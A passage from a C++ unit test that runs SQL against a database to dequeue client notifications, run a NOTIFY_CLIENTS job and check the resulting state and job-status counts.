    EXPECT_EQ(scalar(b.get(), "select bvx_notifications.unqueue_notify_clients()"), "1");
    exec(su.get(), "call bvx_jobs.run('NOTIFY_CLIENTS', 0, null, false)");
    EXPECT_EQ(State(others), "Created");
    EXPECT_EQ(Su("select processed_rec || ':' || err_rec from jt_status where jt_code = 'NOTIFY_CLIENTS'"), "0:0");
}
